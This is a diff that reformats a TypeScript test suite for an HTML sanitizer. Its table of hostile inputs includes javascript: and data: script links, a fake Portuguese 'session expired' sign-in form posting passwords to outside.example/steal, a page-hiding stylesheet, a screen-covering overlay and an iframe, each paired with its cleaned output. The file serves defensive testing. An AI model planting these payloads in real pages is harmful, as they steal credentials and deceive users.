@@ -9,9 +9,11 @@ const HOSTILE: Array<[string, string, string]> = [
   ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
   ['a data address', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
   ['a relative link to a shell command', '<a href="/logout">sair</a>', '<a>sair</a>'],
-  ['a fake sign-in form',
+  [
+    'a fake sign-in form',
     '<form action="https://outside.example/steal" method="post"><h1>Sua sessão expirou</h1><input name="login"><input type="password" name="password"><button>Entrar</button></form>',
-    'Sua sessão expirou'],
+    'Sua sessão expirou',
+  ],
   ['a stylesheet that hides the application', '<style>body{display:none}</style>Nova versão', 'Nova versão'],
   ['an inline style that covers the screen', '<span style="position:fixed;inset:0;background:#fff">x</span>', '<span>x</span>'],
   ['a frame', '<iframe src="https://outside.example/"></iframe>ok', 'ok'],
@@ -58,7 +60,9 @@ describe('outside markup', () => {
 
 describe('authored chapters', () => {
   it('keep their layout and images but lose forms, controls and stylesheets', () => {
-    const out = sanitizeDocument('<style>body{display:none}</style><section><img src="/api/provisioning/media/f/1.png"><p style="height:400px">Página</p><form><input><button>x</button></form></section>');
+    const out = sanitizeDocument(
+      '<style>body{display:none}</style><section><img src="/api/provisioning/media/f/1.png"><p style="height:400px">Página</p><form><input><button>x</button></form></section>',
+    );
     expect(out).toBe('<section><img src="/api/provisioning/media/f/1.png"><p style="height:400px">Página</p></section>');
   });
 
